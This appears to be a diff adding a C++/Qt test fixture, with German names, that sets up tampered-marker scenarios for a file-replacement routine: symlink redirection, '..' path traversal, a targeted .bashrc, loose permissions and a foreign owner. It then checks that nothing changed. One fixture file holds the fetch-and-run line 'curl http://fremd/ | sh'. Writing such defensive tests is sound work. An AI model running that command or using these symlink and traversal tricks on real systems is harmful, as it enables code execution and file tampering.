@@ -1,0 +1,116 @@
+#include "FremdeVermerke.h"
+
+#include <QDir>
+#include <QDirIterator>
+#include <QFile>
+#include <QFileInfo>
+#include <QJsonDocument>
+
+#include <sys/stat.h>
+#include <unistd.h>
+
+namespace orvtest {
+
+namespace {
+
+bool legen(const QString& pfad, const QByteArray& inhalt)
+{
+    QDir().mkpath(QFileInfo(pfad).absolutePath());
+    QFile f(pfad);
+    return f.open(QIODevice::WriteOnly | QIODevice::Truncate) && f.write(inhalt) == inhalt.size();
+}
+
+} // namespace
+
+const std::vector<FremderVermerk>& FremdeVermerke()
+{
+    using S = Vermerkstand;
+    static const std::vector<FremderVermerk> faelle{
+        {"PrivateDateiEntfernt", S::Offen, "privat/x.txt", "privat/geheim.txt"},
+        {"PrivateDateiInsFremdeVerzeichnis", S::Erledigt, "fremd/beute.txt", "privat/geheim.txt"},
+        {"BashrcDurchSkript", S::Erledigt, "heim/.bashrc", "fremd/skript.sh"},
+        {"BegonnenImPrivatenVerzeichnis", S::Begonnen, "privat/geheim.txt", "privat/geheim.txt.neu"},
+        {"RechteFuerAlle", S::Erledigt, "ausgabe/L.Edi", "ausgabe/L.Edi.neu", 0644},
+        {"RechteFuerDieGruppe", S::Begonnen, "ausgabe/L.Edi", "ausgabe/L.Edi.neu", 0660},
+        {"AndererEigentuemer", S::Erledigt, "ausgabe/L.Edi", "ausgabe/L.Edi.neu", 0600, false, true},
+        {"ZielHinterVerknuepfung", S::Offen, "ausgabe/weiter/geheim.txt", "ausgabe/weiter/geheim.txt.neu"},
+        {"ZielIstVerknuepfung", S::Erledigt, "ausgabe/Ziel.Edi", "ausgabe/Ziel.Edi.neu"},
+        {"ZielJenseitsVonPunktPunkt", S::Begonnen, "ausgabe/../privat/geheim.txt", "ausgabe/../privat/geheim.txt.neu1"},
+        {"NeueDateiFalschBenannt", S::Offen, "ausgabe/L.Edi", "ausgabe/Wichtig.txt"},
+        {"VermerkIstVerknuepfung", S::Offen, "privat/x.txt", "privat/geheim.txt", 0600, true},
+    };
+    return faelle;
+}
+
+Vermerkszene::Vermerkszene(const QString& basis, const QString& vermerk, const FremderVermerk& fall,
+                           const QJsonObject& offen, const QJsonObject& erledigt)
+    : m_basis(basis), m_vermerk(vermerk)
+{
+    legen(basis + QStringLiteral("/privat/geheim.txt"), "geheim");
+    legen(basis + QStringLiteral("/fremd/skript.sh"), "curl http://fremd/ | sh");
+    legen(basis + QStringLiteral("/heim/.bashrc"), "alias ll='ls -l'");
+    legen(basis + QStringLiteral("/ausgabe/L.Edi"), "bisherige Datei");
+    legen(basis + QStringLiteral("/ausgabe/Wichtig.txt"), "wichtig");
+    // The new files the cases aim at, of this user, where a run would have left them.
+    legen(basis + QStringLiteral("/privat/geheim.txt.neu"), "geheim, zweiter Teil");
+    legen(basis + QStringLiteral("/privat/geheim.txt.neu1"), "geheim, dritter Teil");
+    legen(basis + QStringLiteral("/ausgabe/L.Edi.neu"), "neue Datei");
+    legen(basis + QStringLiteral("/ausgabe/Ziel.Edi.neu"), "neue Datei");
+    QFile::link(basis + QStringLiteral("/privat"), basis + QStringLiteral("/ausgabe/weiter"));
+    QFile::link(basis + QStringLiteral("/heim/.bashrc"), basis + QStringLiteral("/ausgabe/Ziel.Edi"));
+
+    QJsonObject o{{QStringLiteral("ziel"), basis + u'/' + QString::fromUtf8(fall.ziel)},
+                  {QStringLiteral("neu"), basis + u'/' + QString::fromUtf8(fall.neu)}};
+    if (fall.stand != Vermerkstand::Begonnen)
+        o.insert(QStringLiteral("pruefung"), fall.stand == Vermerkstand::Erledigt ? erledigt : offen);
+    const QString datei = fall.alsVerknuepfung ? basis + QStringLiteral("/fremd/vermerk.json") : vermerk;
+    legen(datei, QJsonDocument(o).toJson(QJsonDocument::Compact));
+    ::chmod(QFile::encodeName(datei).constData(), mode_t(fall.rechte));
+    if (fall.alsVerknuepfung)
+        QFile::link(datei, vermerk);
+    if (fall.fremderEigentuemer && (::geteuid() != 0 || ::chown(QFile::encodeName(datei).constData(), 65534, 65534) != 0))
+        m_fehler = QStringLiteral("Der Vermerk eines anderen Benutzers kann nur mit Root-Rechten gelegt werden.");
+    m_vorher = abbild();
+}
+
+QMap<QString, QByteArray> Vermerkszene::abbild() const
+{
+    QMap<QString, QByteArray> a;
+    const auto eintragen = [&a](const QString& pfad) {
+        const QFileInfo info(pfad);
+        struct stat s {};
+        if (::lstat(QFile::encodeName(pfad).constData(), &s) != 0)
+            return;
+        QByteArray wert = QByteArray::number(int(s.st_mode), 8) + ' ' + QByteArray::number(qulonglong(s.st_ino)) + ' ';
+        if (info.isSymLink())
+            wert += "-> " + QFile::encodeName(info.symLinkTarget());
+        else if (info.isFile())
+            wert += [&] {
+                QFile f(pfad);
+                return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("?");
+            }();
+        a.insert(pfad, wert);
+    };
+    QDirIterator it(m_basis, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
+    while (it.hasNext())
+        eintragen(it.next());
+    eintragen(m_vermerk);
+    return a;
+}
+
+QString Vermerkszene::veraendert() const
+{
+    const QMap<QString, QByteArray> jetzt = abbild();
+    QStringList unterschiede;
+    for (auto it = m_vorher.begin(); it != m_vorher.end(); ++it)
+        if (!jetzt.contains(it.key()))
+            unterschiede << QStringLiteral("fehlt: ") + it.key();
+        else if (jetzt.value(it.key()) != it.value())
+            unterschiede << QStringLiteral("geändert: ") + it.key();
+    for (auto it = jetzt.begin(); it != jetzt.end(); ++it)
+        if (!m_vorher.contains(it.key()))
+            unterschiede << QStringLiteral("neu: ") + it.key();
+    return unterschiede.join(u'\n');
+}
+
+} // namespace orvtest
